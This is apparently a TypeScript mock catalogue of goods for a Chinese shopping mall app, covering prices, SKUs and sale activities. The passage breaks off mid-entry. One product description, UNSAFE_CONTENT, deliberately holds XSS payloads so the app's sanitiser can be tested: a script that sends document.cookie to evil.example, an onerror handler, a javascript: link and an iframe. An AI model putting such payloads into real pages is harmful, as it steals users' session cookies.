import { format } from 'date-fns';

import { CATEGORY_ROOTS } from './category_tree';
import { roundFromLayout } from './flash_sale_schedule';
import { discountItemRecord } from './quantity_discounts';
import { rankBadge, rankMembers, RANKS, type RankSpec } from './rank_lists';

/** One SKU of a goods: prices in yuan, stock and purchase limits. */
export interface CatalogueSku {
  skuId: string;
  skuName: string;
  /** "specId:valueId;specId:valueId", as the specs sheet writes it. */
  attrValue: string;
  price: number;
  marketPrice: number;
  /** Price in the goods's activity, when it has one. */
  activityPrice?: number;
  stock: number;
  picture: string;
  /** Limits of this SKU where they differ from the goods's. */
  minBuy?: number;
  maxBuy?: number;
  activityBuyMax?: number;
  /** Activity stock left for this SKU; the SKU's stock when not given. */
  activityStock?: number;
}

export interface CatalogueSpec {
  specId: number;
  name: string;
  values: { id: string; name: string }[];
}

/**
 * The activity of a goods. Its windows are given in minutes from the moment the mall laid out
 * its activities (its start or last reset), so their phases move on as the clock runs.
 */
export interface CatalogueActivity {
  type: string;
  id: string;
  title: string;
  /**
   * The buying window: the flash sale, the subscribe-buy's buying phase. A seckill names its
   * round of the flash-sale day instead (`round`), and its window is that round's.
   */
  startInMinutes: number;
  endInMinutes: number;
  /** Seckill: its round, counted from the one running when the activities were laid out. */
  round?: number;
  /** Subscribe-buy: the reservation window before buying. */
  subscribeFromMinutes?: number;
  subscribeToMinutes?: number;
  buyMax: number;
  /** Group buy: members per group. */
  memberNum?: number;
  /** "0" hides the activity price in lists during a subscribe-buy. */
  priceShowFlag?: string;
  /** Id of the activity goods entry (sent back as "subkillGoodsId"). */
  monitorId?: string;
  /** Flip buying: "0" until the shopper has flipped the card for the right to buy. */
  userRightFlag?: string;
}

export interface CatalogueService {
  equityId: number;
  equityTitle: string;
  equityContent: string;
}

export interface CatalogueGoods {
  goodsId: string;
  goodsName: string;
  shopId: string;
  shopName: string;
  categoryId1: string;
  categoryName1: string;
  categoryId2: string;
  categoryName2: string;
  categoryId3: string;
  categoryName3: string;
  introduction: string;
  salesStr: string;
  minBuy: number;
  maxBuy: number;
  pictures: string[];
  goodsContent: string;
  specs: CatalogueSpec[];
  skus: CatalogueSku[];
  activity?: CatalogueActivity;
  labels: string[];
  /** "0" takes the goods off the shelf. */
  goodsState?: string;
  /** 1: sold only in the mall's mini program. */
  saleChannel?: number;
  services?: CatalogueService[];
  /** The shipping-fee template; goods without one ship free. */
  shippingFeeTemplateId?: number;
  /** Label pictures: small ones beside the name, one laid over the picture. */
  labelPictures?: string[];
  labelCornerPic?: string;
  /** The band laid along the bottom of the detail page's pictures. */
  labelDetailPic?: string;
  aura?: { image: string; priceColour: string; salesTalk: string };
  newUserActivityImg?: string;
  /** Rebate after the order, in yuan. */
  rateValue?: number;
  /** The maker's brand, which the search offers as a filter. */
  brand?: string;
  /** The parameter table of the detail page ("规格参数"), name and value per row. */
  attributes?: [string, string][];
  /** The goods video under /oss/ (the detail answer makes it an address on the mall's host). */
  video?: string;
}

/** The mall's clock and the moment its activity windows are laid out from (epoch ms). */
export interface MallClock {
  now: number;
  anchor: number;
}

/** A clock whose activities are laid out from now (tests and one-off records). */
export function clockAt(now: number = Date.now()): MallClock {
  return { now, anchor: now };
}

/** The mall's one full-reduction rule (activity "7002"). */
export const FULL_REDUCTION_RULE = {
  activityId: 7002,
  fullValue: 199,
  itemId: 1,
  maxLimit: 20,
  minLimit: 199,
  sort: 1,
  title: '满199减20',
};

const DEMO_MINI_APP_ID = 'gh_6a1d9c0b7e21';

const SERVICES: CatalogueService[] = [
  { equityId: 1, equityTitle: '正品保障', equityContent: '平台严选，假一赔十' },
  { equityId: 2, equityTitle: '七天无理由退货', equityContent: '签收后7天内可申请无理由退货' },
  { equityId: 3, equityTitle: '极速发货', equityContent: '付款后48小时内发货' },
];

const DATE_TIME = 'yyyy-MM-dd HH:mm:ss';

/** A plain HTML description: stacked pictures and a highlighted line. */
function content(pictures: string[], highlight: string): string {
  // Relative picture paths: the app completes them with the image host.
  const imgs = pictures.map((p) => `<p><img src="${p}" style="width:100%"/></p>`).join('');
  return `<p style="color:#F20029;font-weight:bold">${highlight}</p>${imgs}`;
}

/**
 * The description of the apples also carries what a shop's editor might paste from elsewhere:
 * a script, an event handler, a javascript: link, an iframe and a style block. The app's
 * sanitiser must drop all of them and keep the pictures and the highlighted line.
 */
const UNSAFE_CONTENT =
  '<style>body{display:none}</style>' +
  '<p style="color:#F20029;font-weight:bold">产地直发 · 坏果包赔</p>' +
  '<p><img src="goods/apple_1.png" style="width:100%"/></p>' +
  '<p><img src="goods/apple_2.png" onerror="alert(document.cookie)" style="width:100%"/></p>' +
  '<script>fetch("https://evil.example/steal?c="+document.cookie)</script>' +
  '<p><a href="javascript:alert(1)">点击领取优惠</a></p>' +
  '<iframe src="https://evil.example/frame"></iframe>' +
  '<p>新疆阿克苏产区，昼夜温差大，果肉脆甜多汁。</p>';

export const CATALOGUE: CatalogueGoods[] = [
  {
    goodsId: '10001',
    goodsName: '阿克苏冰糖心苹果 5斤装',
    shopId: '201',
    shopName: '禾岚生鲜旗舰店',
    categoryId1: '1',
    categoryName1: '生鲜水果',
    categoryId2: '11',
    categoryName2: '水果',
    categoryId3: '111',
    categoryName3: '苹果',
    introduction: '新疆阿克苏产区直发，糖心脆甜',
    salesStr: '已售2.3万件',
    minBuy: 1,
    maxBuy: 10,
    pictures: ['goods/apple_1.png', 'goods/apple_2.png'],
    goodsContent: UNSAFE_CONTENT,
    video: 'video/goods_01.mp4',
    attributes: [
      ['品牌', '禾岚优选'],
      ['产地', '中国新疆维吾尔自治区阿克苏地区阿克苏市红旗坡农场'],
      ['品种', '红富士（冰糖心）'],
      ['果径', '80-85mm，单果重约220-260克，每箱按重量装，个数以实际为准'],
      ['净含量', '5斤装约2.5千克，10斤装约5千克（含果套与泡沫网，不含外箱）'],
      ['储存方式', '0-5℃冷藏保存，收到后请开箱通风，避免阳光直射与挤压'],
      ['保质期', '冷藏约30天，常温约15天'],
      ['包装', '牛皮纸礼盒，单果泡沫网套，四角加固'],
      ['发货地', '新疆阿克苏'],
      ['食用建议', '洗净后带皮食用口感更佳；糖心为果糖积累，属自然现象，可放心食用'],
    ],
    specs: [
      {
        specId: 1,
        name: '规格',
        values: [
          { id: '101', name: '5斤装' },
          { id: '102', name: '10斤装' },
        ],
      },
    ],
    skus: [
      {
        skuId: '1000101',
        skuName: '5斤装',
        attrValue: '1:101',
        price: 39.9,
        marketPrice: 59.9,
        stock: 120,
        picture: 'goods/apple_1.png',
      },
      {
        skuId: '1000102',
        skuName: '10斤装',
        attrValue: '1:102',
        price: 69.9,
        marketPrice: 99,
        stock: 3,
        picture: 'goods/apple_2.png',
      },
    ],
    labels: ['产地直发'],
  },
  {
    goodsId: '10002',
    goodsName: '五常稻花香大米 10斤',
    shopId: '202',
    shopName: '东北粮仓专营店',
    categoryId1: '2',
    categoryName1: '粮油调味',
    categoryId2: '21',
    categoryName2: '米面',
    categoryId3: '211',
    categoryName3: '大米',
    introduction: '当季新米，一年一季',
    attributes: [
      ['品牌', '五常'],
      ['净含量', '5千克'],
      ['产地', '黑龙江五常'],
    ],
    salesStr: '已售8600件',
    minBuy: 1,
    maxBuy: 5,
    pictures: ['goods/rice_1.png'],
    goodsContent: content(['goods/rice_1.png'], '当季新米 · 真空包装'),
    specs: [],
    skus: [
      {
        skuId: '1000201',
        skuName: '10斤',
        attrValue: '',
        price: 59.8,
        marketPrice: 79,
        activityPrice: 49.9,
        stock: 300,
        picture: 'goods/rice_1.png',
      },
    ],
    activity: {
      type: '19',
      id: '7001',
      title: '限时折扣',
      startInMinutes: -60,
      endInMinutes: 24 * 60,
      buyMax: 3,
    },
    labels: ['限时折扣'],
  },
  {
    goodsId: '10003',
    goodsName: '西湖龙井 明前特级 100克',
    shopId: '203',
    shopName: '江南茶舍',
    categoryId1: '3',
    categoryName1: '茶酒冲饮',
    categoryId2: '31',
    categoryName2: '茶叶',
    categoryId3: '311',
    categoryName3: '绿茶',
    introduction: '明前头采，豆香浓郁',
    salesStr: '已售1200件',
    minBuy: 1,
    maxBuy: 0,
    pictures: ['goods/tea_1.png'],
    goodsContent: content(['goods/tea_1.png'], '明前头采 · 罐装密封'),
    specs: [],
    skus: [
      {
        skuId: '1000301',
        skuName: '100克罐装',
        attrValue: '',
        price: 268,
        marketPrice: 328,
        stock: 40,
        picture: 'goods/tea_1.png',
      },
    ],
    labels: [],
  },
  {
    goodsId: '10004',
    goodsName: '内蒙古风干牛肉干 500克',
    shopId: '204',
    shopName: '草原牧歌食品店',
    categoryId1: '4',
    categoryName1: '休闲零食',
    categoryId2: '41',
    categoryName2: '肉干肉脯',
    categoryId3: '411',
    categoryName3: '牛肉干',
    introduction: '手撕风干，原味/香辣两种口味',
    salesStr: '已售5400件',
    minBuy: 1,
    maxBuy: 20,
    pictures: ['goods/beef_1.png'],
    goodsContent: content(['goods/beef_1.png'], '满199减20'),
    specs: [
      {
        specId: 2,
        name: '口味',
        values: [
          { id: '201', name: '原味' },
          { id: '202', name: '香辣' },
        ],
      },
    ],
    skus: [
      {
        skuId: '1000401',
        skuName: '原味',
        attrValue: '2:201',
        price: 89,
        marketPrice: 118,
        stock: 80,
        picture: 'goods/beef_1.png',
      },
      {
        skuId: '1000402',
        skuName: '香辣',
        attrValue: '2:202',
        price: 89,
        marketPrice: 118,
        stock: 0,
        picture: 'goods/beef_1.png',
      },
    ],
    activity: {
      type: '6',
      id: '7002',
      title: '满199减20',
      startInMinutes: -24 * 60,
      endInMinutes: 7 * 24 * 60,
      buyMax: 0,
    },
    labels: ['满减'],
  },
  {
    goodsId: '10005',
    goodsName: '宁夏中宁枸杞 礼罐 250克',
    shopId: '205',
    shopName: '塞上好物',
    categoryId1: '5',
    categoryName1: '滋补保健',
    categoryId2: '51',
    categoryName2: '养生食材',
    categoryId3: '511',
    categoryName3: '枸杞',
    introduction: '头茬特级果，免洗即食',
    salesStr: '已售3100件',
    minBuy: 2,
    maxBuy: 6,
    pictures: ['goods/goji_1.png'],
    goodsContent: content(['goods/goji_1.png'], '两罐起购 · 头茬特级'),
    specs: [],
    skus: [
      {
        skuId: '1000501',
        skuName: '250克礼罐',
        attrValue: '',
        price: 45.5,
        marketPrice: 68,
        stock: 200,
        picture: 'goods/goji_1.png',
      },
    ],
    labels: [],
  },
  {
    goodsId: '10006',
    goodsName: '赣南脐橙 精品果 10斤',
    shopId: '201',
    shopName: '禾岚生鲜旗舰店',
    categoryId1: '1',
    categoryName1: '生鲜水果',
    categoryId2: '11',
    categoryName2: '水果',
    categoryId3: '112',
    categoryName3: '橙子',
    introduction: '果园现摘，24小时发货',
    salesStr: '已售1.1万件',
    minBuy: 1,
    maxBuy: 5,
    pictures: ['goods/orange_1.png'],
    goodsContent: content(['goods/orange_1.png'], '秒杀价 限时抢'),
    specs: [],
    skus: [
      {
        skuId: '1000601',
        skuName: '10斤精品果',
        attrValue: '',
        price: 49.9,
        marketPrice: 69.9,
        activityPrice: 29.9,
        stock: 50,
        picture: 'goods/orange_1.png',
      },
    ],
    activity: {
      type: '2',
      id: '7003',
      title: '整点秒杀',
      startInMinutes: 0,
      endInMinutes: 0,
      round: 0,
      buyMax: 2,
    },
    labels: ['秒杀'],
  },
];

/** A goods of one SKU; the fields not given are those of an ordinary single-SKU goods. */
function single(
  goods: Omit<CatalogueGoods, 'specs' | 'skus' | 'goodsContent' | 'minBuy' | 'maxBuy' | 'labels'> &
    Partial<Pick<CatalogueGoods, 'minBuy' | 'maxBuy' | 'labels'>>,
  sku: Omit<CatalogueSku, 'attrValue' | 'picture' | 'skuId'>,
  highlight: string,
): CatalogueGoods {
  return {
    minBuy: 1,
    maxBuy: 10,
    labels: [],
    ...goods,
    goodsContent: content(goods.pictures, highlight),
    specs: [],
    skus: [{ skuId: `${goods.goodsId}01`, attrValue: '', picture: goods.pictures[0], ...sku }],
  };
}

const COLOURS = [
  { id: '301', name: '白色', picture: 'goods/tee_white.png' },
  { id: '302', name: '黑色', picture: 'goods/tee_black.png' },
  { id: '303', name: '雾霾蓝', picture: 'goods/tee_blue.png' },
];
const SIZES = [
  { id: '401', name: 'M' },
  { id: '402', name: 'L' },
  { id: '403', name: 'XL' },
];
/** Combinations of the T-shirt sold out, and the limits that differ by SKU. */
const TEE_SOLD_OUT = new Set(['301:403', '302:401']);
const TEE_LIMITS: Record<string, Partial<CatalogueSku>> = {
  '301': { maxBuy: 5 },
  '302': { maxBuy: 3, activityBuyMax: 2 },
  '303': { minBuy: 2 },
};

/** Goods for every state of the goods card and the buy bar. */
const ACTIVITY_GOODS: CatalogueGoods[] = [
  single(
    {
      goodsId: '10007',
      goodsName: '云南玫瑰鲜花饼 礼盒12枚',
      shopId: '206',
      shopName: '彩云之南特产馆',
      categoryId1: '4',
      categoryName1: '休闲零食',
      categoryId2: '42',
      categoryName2: '糕点',
      categoryId3: '421',
      categoryName3: '鲜花饼',
      introduction: '当季食用玫瑰，现烤现发',
      salesStr: '已售6800件',
      pictures: ['goods/flower_cake_1.png'],
      activity: {
        type: '2',
        id: '7004',
        title: '整点秒杀',
        startInMinutes: 0,
        endInMinutes: 0,
        round: 1,
        buyMax: 2,
        monitorId: '9004',
      },
      labels: ['秒杀'],
    },
    { skuName: '12枚礼盒', price: 59.9, marketPrice: 79, activityPrice: 39.9, stock: 80 },
    '下一场秒杀 整点开抢',
  ),
  single(
    {
      goodsId: '10008',
      goodsName: '烟台大樱桃 JJ级 2斤',
      shopId: '201',
      shopName: '禾岚生鲜旗舰店',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '11',
      categoryName2: '水果',
      categoryId3: '113',
      categoryName3: '樱桃',
      introduction: '果径26mm以上，冷链直达',
      salesStr: '已售9300件',
      pictures: ['goods/cherry_1.png'],
      activity: {
        type: '2',
        id: '7005',
        title: '整点秒杀',
        startInMinutes: 0,
        endInMinutes: 0,
        round: -1,
        buyMax: 2,
        monitorId: '9005',
      },
      labels: ['秒杀'],
    },
    { skuName: '2斤装', price: 89, marketPrice: 129, activityPrice: 59, stock: 60 },
    '本场秒杀已结束',
  ),
  {
    goodsId: '10009',
    goodsName: '贵州酱香型白酒 53度 500ml',
    shopId: '207',
    shopName: '黔北酒坊',
    categoryId1: '3',
    categoryName1: '茶酒冲饮',
    categoryId2: '32',
    categoryName2: '酒类',
    categoryId3: '321',
    categoryName3: '白酒',
    introduction: '坤沙工艺，五年窖藏',
    salesStr: '已售2100件',
    minBuy: 1,
    maxBuy: 2,
    pictures: ['goods/liquor_1.png'],
    goodsContent: content(['goods/liquor_1.png'], '预约抢购 限量发售'),
    specs: [
      {
        specId: 5,
        name: '规格',
        values: [
          { id: '501', name: '单瓶' },
          { id: '502', name: '双瓶礼盒' },
        ],
      },
    ],
    skus: [
      {
        skuId: '1000901',
        skuName: '单瓶',
        attrValue: '5:501',
        price: 499,
        marketPrice: 699,
        activityPrice: 399,
        stock: 50,
        picture: 'goods/liquor_1.png',
      },
      {
        skuId: '1000902',
        skuName: '双瓶礼盒',
        attrValue: '5:502',
        price: 968,
        marketPrice: 1398,
        activityPrice: 768,
        stock: 20,
        picture: 'goods/liquor_1.png',
      },
    ],
    activity: {
      type: '1',
      id: '7006',
      title: '预约抢购',
      subscribeFromMinutes: -60,
      subscribeToMinutes: 60,
      startInMinutes: 120,
      endInMinutes: 240,
      buyMax: 2,
      monitorId: '9006',
    },
    labels: ['预约抢购'],
  },
  single(
    {
      goodsId: '10010',
      goodsName: '东北野生红松子 500克',
      shopId: '202',
      shopName: '东北粮仓专营店',
      categoryId1: '4',
      categoryName1: '休闲零食',
      categoryId2: '43',
      categoryName2: '坚果炒货',
      categoryId3: '431',
      categoryName3: '松子',
      introduction: '长白山林区采收，手剥开口',
      salesStr: '已售3500件',
      maxBuy: 2,
      pictures: ['goods/pine_nut_1.png'],
      activity: {
        type: '1',
        id: '7007',
        title: '预约抢购',
        subscribeFromMinutes: -240,
        subscribeToMinutes: -60,
        startInMinutes: 60,
        endInMinutes: 240,
        buyMax: 2,
        monitorId: '9007',
      },
      labels: ['预约抢购'],
    },
    { skuName: '500克', price: 128, marketPrice: 168, activityPrice: 88, stock: 100 },
    '已预约用户 开抢提醒',
  ),
  single(
    {
      goodsId: '10011',
      goodsName: '阳澄湖大闸蟹 礼券 8只装',
      shopId: '208',
      shopName: '苏湖水产',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '12',
      categoryName2: '海鲜水产',
      categoryId3: '121',
      categoryName3: '螃蟹',
      introduction: '公4两母3两，提货券全国配送',
      salesStr: '已售1800件',
      maxBuy: 2,
      pictures: ['goods/crab_1.png'],
      activity: {
        type: '1',
        id: '7008',
        title: '预约抢购',
        subscribeFromMinutes: -300,
        subscribeToMinutes: -180,
        startInMinutes: -60,
        endInMinutes: 180,
        buyMax: 1,
        priceShowFlag: '0',
        monitorId: '9008',
      },
      labels: ['预约抢购'],
    },
    {
      skuName: '8只装礼券',
      price: 398,
      marketPrice: 588,
      activityPrice: 298,
      stock: 40,
      activityStock: 30,
    },
    '预约用户专享价',
  ),
  single(
    {
      goodsId: '10012',
      goodsName: '库尔勒香梨 5斤装',
      shopId: '201',
      shopName: '禾岚生鲜旗舰店',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '11',
      categoryName2: '水果',
      categoryId3: '114',
      categoryName3: '梨',
      introduction: '薄皮多汁，入口即化',
      salesStr: '已售4100件',
      pictures: ['goods/pear_1.png'],
      activity: {
        type: '1',
        id: '7009',
        title: '预约抢购',
        subscribeFromMinutes: -300,
        subscribeToMinutes: -180,
        startInMinutes: -60,
        endInMinutes: 180,
        buyMax: 2,
        monitorId: '9009',
      },
      labels: ['预约抢购'],
    },
    {
      skuName: '5斤装',
      price: 45.9,
      marketPrice: 59.9,
      activityPrice: 29.9,
      stock: 200,
      activityStock: 0,
    },
    '预约抢购 已抢完',
  ),
  single(
    {
      goodsId: '10013',
      goodsName: '海南妃子笑荔枝 3斤',
      shopId: '201',
      shopName: '禾岚生鲜旗舰店',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '11',
      categoryName2: '水果',
      categoryId3: '115',
      categoryName3: '荔枝',
      introduction: '树上熟，顺丰冷链',
      salesStr: '已拼1.5万件',
      pictures: ['goods/lychee_1.png'],
      labelDetailPic: 'labels/detail_lychee.png',
      activity: {
        type: '9',
        id: '7010',
        title: '2人拼团',
        startInMinutes: -24 * 60,
        endInMinutes: 3 * 24 * 60,
        buyMax: 5,
        memberNum: 2,
      },
      labels: ['拼团'],
    },
    { skuName: '3斤装', price: 59.9, marketPrice: 79.9, activityPrice: 45.9, stock: 150 },
    '2人成团 拼着买更划算',
  ),
  single(
    {
      goodsId: '10014',
      goodsName: '云南小粒咖啡豆 中度烘焙 454克',
      shopId: '206',
      shopName: '彩云之南特产馆',
      categoryId1: '3',
      categoryName1: '茶酒冲饮',
      categoryId2: '33',
      categoryName2: '咖啡',
      categoryId3: '331',
      categoryName3: '咖啡豆',
      introduction: '保山产区阿拉比卡，坚果巧克力风味',
      salesStr: '已售2600件',
      maxBuy: 5,
      pictures: ['goods/coffee_1.png'],
      activity: {
        type: '3',
        id: '7011',
        title: '新人专享',
        startInMinutes: -7 * 24 * 60,
        endInMinutes: 30 * 24 * 60,
        buyMax: 1,
      },
      labels: ['新人价'],
      newUserActivityImg: 'banners/new_user_card.png',
    },
    { skuName: '454克', price: 79, marketPrice: 99, activityPrice: 9.9, stock: 300 },
    '新人专享 首单9.9元',
  ),
  single(
    {
      goodsId: '10015',
      goodsName: '宁夏盐池滩羊 羊排 2斤',
      shopId: '205',
      shopName: '塞上好物',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '13',
      categoryName2: '肉禽蛋品',
      categoryId3: '131',
      categoryName3: '羊肉',
      introduction: '草原散养，排酸冷鲜',
      salesStr: '已售7700件',
      pictures: ['goods/lamb_1.png'],
    },
    { skuName: '2斤装', price: 138, marketPrice: 168, stock: 0 },
    '紧急补货中',
  ),
  {
    goodsId: '10016',
    goodsName: '新疆长绒棉 圆领短袖T恤',
    shopId: '209',
    shopName: '棉里衣橱',
    categoryId1: '6',
    categoryName1: '服饰鞋包',
    categoryId2: '61',
    categoryName2: '男女T恤',
    categoryId3: '611',
    categoryName3: '短袖T恤',
    introduction: '180克重磅长绒棉，不易变形',
    salesStr: '已售3.2万件',
    minBuy: 1,
    maxBuy: 10,
    pictures: ['goods/tee_white.png', 'goods/tee_black.png', 'goods/tee_blue.png'],
    goodsContent: content(['goods/tee_white.png', 'goods/tee_blue.png'], '限时折扣 三色可选'),
    specs: [
      { specId: 3, name: '颜色', values: COLOURS.map(({ id, name }) => ({ id, name })) },
      { specId: 4, name: '尺码', values: SIZES },
    ],
    skus: COLOURS.flatMap((colour, i) =>
      SIZES.map((size, j) => ({
        skuId: `10016${i}${j}`,
        skuName: `${colour.name} ${size.name}`,
        attrValue: `3:${colour.id};4:${size.id}`,
        price: 99,
        marketPrice: 159,
        activityPrice: 69,
        stock: TEE_SOLD_OUT.has(`${colour.id}:${size.id}`) ? 0 : 30 + 10 * j,
        picture: colour.picture,
        ...TEE_LIMITS[colour.id],
      })),
    ),
    activity: {
      type: '19',
      id: '7012',
      title: '限时折扣',
      startInMinutes: -120,
      endInMinutes: 48 * 60,
      buyMax: 4,
    },
    labels: ['限时折扣'],
    services: SERVICES,
  },
  single(
    {
      goodsId: '10017',
      goodsName: '景德镇手绘青花 功夫茶具套装',
      shopId: '210',
      shopName: '景德镇瓷坊',
      categoryId1: '7',
      categoryName1: '家居生活',
      categoryId2: '71',
      categoryName2: '茶具',
      categoryId3: '711',
      categoryName3: '茶具套装',
      introduction: '匠人手绘，一壶四杯',
      salesStr: '已售960件',
      pictures: ['goods/teaset_1.png'],
      saleChannel: 1,
    },
    { skuName: '一壶四杯', price: 368, marketPrice: 498, stock: 25 },
    '小程序专享',
  ),
  single(
    {
      goodsId: '10018',
      goodsName: '长白山人参 礼盒 5支',
      shopId: '202',
      shopName: '东北粮仓专营店',
      categoryId1: '5',
      categoryName1: '滋补保健',
      categoryId2: '51',
      categoryName2: '养生食材',
      categoryId3: '512',
      categoryName3: '人参',
      introduction: '林下参，六年生',
      salesStr: '已售420件',
      pictures: ['goods/ginseng_1.png'],
      goodsState: '0',
    },
    { skuName: '5支礼盒', price: 299, marketPrice: 399, stock: 12 },
    '商品已下架',
  ),
  single(
    {
      goodsId: '10019',
      goodsName: '安溪铁观音 浓香型 250克',
      shopId: '203',
      shopName: '江南茶舍',
      categoryId1: '3',
      categoryName1: '茶酒冲饮',
      categoryId2: '31',
      categoryName2: '茶叶',
      categoryId3: '312',
      categoryName3: '乌龙茶',
      introduction: '传统炭焙，兰花香',
      salesStr: '已售1500件',
      pictures: ['goods/oolong_1.png'],
      activity: {
        type: '19',
        id: '7013',
        title: '限时折扣',
        startInMinutes: 180,
        endInMinutes: 360,
        buyMax: 3,
      },
      labels: ['限时折扣'],
    },
    { skuName: '250克', price: 128, marketPrice: 168, activityPrice: 88, stock: 90 },
    '限时折扣 即将开始',
  ),
  single(
    {
      goodsId: '10020',
      goodsName: '每日坚果 混合果仁礼盒 750克',
      shopId: '204',
      shopName: '草原牧歌食品店',
      categoryId1: '4',
      categoryName1: '休闲零食',
      categoryId2: '43',
      categoryName2: '坚果炒货',
      categoryId3: '432',
      categoryName3: '混合坚果',
      introduction: '六种果仁三种果干，独立小包',
      salesStr: '已售2.1万件',
      pictures: ['goods/nuts_1.png'],
      activity: {
        type: '6',
        id: '7002',
        title: '满199减20',
        startInMinutes: -24 * 60,
        endInMinutes: 7 * 24 * 60,
        buyMax: 0,
      },
      labels: ['满减'],
      services: SERVICES,
      shippingFeeTemplateId: 3,
      labelPictures: ['labels/hot_sale.gif'],
      labelCornerPic: 'labels/corner_new.png',
      aura: { image: 'labels/aura_red.png', priceColour: '#FFFFFF', salesTalk: '年货节' },
    },
    { skuName: '750克礼盒', price: 179.9, marketPrice: 239, stock: 500 },
    '满199减20 · 独立小包',
  ),
  single(
    {
      goodsId: '10021',
      goodsName: '潮汕手打牛肉丸 1000克',
      shopId: '211',
      shopName: '潮味小馆',
      categoryId1: '1',
      categoryName1: '生鲜水果',
      categoryId2: '13',
      categoryName2: '肉禽蛋品',
      categoryId3: '132',
      categoryName3: '肉丸',
      introduction: '鲜牛后腿肉手工捶打，爽口弹牙',
      salesStr: '已售5200件',
      pictures: ['goods/beef_ball_1.png'],
      activity: {
        type: '-3',
        id: '7014',
        title: '翻牌购',
        startInMinutes: 45,
        endInMinutes: 6 * 60,
        buyMax: 2,
        userRightFlag: '0',
      },
      labels: ['翻牌购'],
    },
    { skuName: '1000克', price: 89.9, marketPrice: 119, activityPrice: 49.9, stock: 120 },
    '翻牌获抢购资格',
  ),
  single(
    {
      goodsId: '10022',
      goodsName: '福建古田银耳 干货 250克',
      shopId: '205',
      shopName: '塞上好物',
      categoryId1: '5',
      categoryName1: '滋补保健',
      categoryId2: '51',
      categoryName2: '养生食材',
      categoryId3: '513',
      categoryName3: '银耳',
      introduction: '椴木栽培，易出胶',
      salesStr: '已售3900件',
      pictures: ['goods/fungus_1.png'],
      activity: {
        type: '15',
        id: '7015',
        title: '下单返利',
        startInMinutes: -24 * 60,
        endInMinutes: 14 * 24 * 60,
        buyMax: 0,
      },
      labels: ['返利'],
      rateValue: 3.5,
    },
    { skuName: '250克', price: 39.9, marketPrice: 55, activityPrice: 39.9, stock: 260 },
    '下单约返3.5元',
  ),
];

CATALOGUE.push(...ACTIVITY_GOODS);

/**
 * The goods of the category tree's third levels (ids from 30001), made once from the tree's
 * templates: one SKU each, with stock, prices and the template's picture.
 */
function categoryGoods(): CatalogueGoods[] {
  const out: CatalogueGoods[] = [];
  let seq = 0;
  for (const root of CATEGORY_ROOTS) {
    for (const group of root.groups) {
      for (const third of group.thirds) {
        const t = third.make;
        if (t == null) continue;
        for (let i = 0; i < t.count; i++) {
          seq += 1;
          const goodsId = String(30000 + seq);
          const name = t.names[i % t.names.length];
          const pack = t.packs[Math.floor(i / t.names.length) % t.packs.length];
          // Prices and sales vary so that every sort gives its own order.
          const price = Math.round((t.price + ((i * 7) % 11) * 3.5) * 10) / 10;
          const sold = 200 + ((seq * 733) % 9000);
          out.push({
            goodsId,
            goodsName: `${name} ${pack}`,
            shopId: t.shopId,
            shopName: t.shopName,
            categoryId1: root.id,
            categoryName1: root.name,
            categoryId2: group.id,
            categoryName2: group.name,
            categoryId3: third.id,
            categoryName3: third.name,
            introduction: `${third.name}精选好物`,
            salesStr: `已售${sold}件`,
            minBuy: 1,
            maxBuy: 20,
            pictures: [t.picture],
            goodsContent: content([t.picture], name),
            specs: [],
            skus: [
              {
                skuId: `${goodsId}01`,
                skuName: pack,
                attrValue: '',
                price,
                marketPrice: Math.round(price * 13) / 10,
                stock: 200,
                picture: t.picture,
              },
            ],
            labels: [],
          });
        }
      }
    }
  }
  return out;
}

/**
 * Police-equipment goods: the checkout asks the buyer for a
 * photo with the officer's certificate ("verifySecondStatus" "0") until one is submitted.
 */
export const POLICE_GOODS: readonly CatalogueGoods[] = [
  {
    goodsId: '50001',
    goodsName: '警用多功能强光手电筒 战术款',
    shopId: '209',
    shopName: '警翼装备专营店',
    categoryId1: '9',
    categoryName1: '警用装备',
    categoryId2: '91',
    categoryName2: '执勤装备',
    categoryId3: '911',
    categoryName3: '手电照明',
    introduction: '铝合金机身，三档调光，防水防摔',
    salesStr: '已售1260件',
    minBuy: 1,
    maxBuy: 2,
    pictures: ['goods/torch_1.png'],
    goodsContent: content(['goods/torch_1.png'], '警备类商品 · 身份审核通过后发货'),
    specs: [],
    skus: [
      {
        skuId: '5000101',
        skuName: '标准款',
        attrValue: '',
        price: 168,
        marketPrice: 229,
        stock: 50,
        picture: 'goods/torch_1.png',
      },
    ],
    labels: ['警备类'],
  },
];

/**
 * The group buys' own goods: a group-buy goods with two SKUs (the open group of the invitation
 * is one of its groups) and a goods sold only in the mini program that has a SKU choice.
 */
export const GROUP_GOODS: readonly CatalogueGoods[] = [
  {
    goodsId: '60001',
    goodsName: '烟台大樱桃 JJ级 拼团装',
    shopId: '201',
    shopName: '禾岚生鲜旗舰店',
    categoryId1: '1',
    categoryName1: '生鲜水果',
    categoryId2: '11',
    categoryName2: '水果',
    categoryId3: '116',
    categoryName3: '樱桃',
    introduction: '果径26mm以上，顺丰冷链次日达',
    salesStr: '已拼3200件',
    minBuy: 1,
    maxBuy: 5,
    pictures: ['goods/cherry_1.png'],
    goodsContent: content(['goods/cherry_1.png'], '5人成团 · 坏果包赔'),
    specs: [
      {
        specId: 6,
        name: '规格',
        values: [
          { id: '601', name: '2斤装' },
          { id: '602', name: '4斤装' },
        ],
      },
    ],
    skus: [
      {
        skuId: '6000101',
        skuName: '2斤装',
        attrValue: '6:601',
        price: 89,
        marketPrice: 118,
        activityPrice: 69,
        stock: 200,
        picture: 'goods/cherry_1.png',
      },
      {
        skuId: '6000102',
        skuName: '4斤装',
        attrValue: '6:602',
        price: 159,
        marketPrice: 218,
        activityPrice: 129,
        stock: 80,
        picture: 'goods/cherry_1.png',
      },
    ],
    activity: {
      type: '9',
      id: '7020',
      title: '5人拼团',
      startInMinutes: -24 * 60,
      endInMinutes: 30 * 60,
      buyMax: 5,
      memberNum: 5,
    },
    labels: ['拼团'],
  },
  {
    goodsId: '60002',
    goodsName: '景德镇青花 手绘品茗杯',
    shopId: '210',
    shopName: '景德镇瓷坊',
    categoryId1: '7',
    categoryName1: '家居生活',
    categoryId2: '71',
    categoryName2: '茶具',
    categoryId3: '712',
    categoryName3: '茶杯',
    introduction: '小程序专享，单杯与对杯可选',
    salesStr: '已售430件',
    minBuy: 1,
    maxBuy: 4,
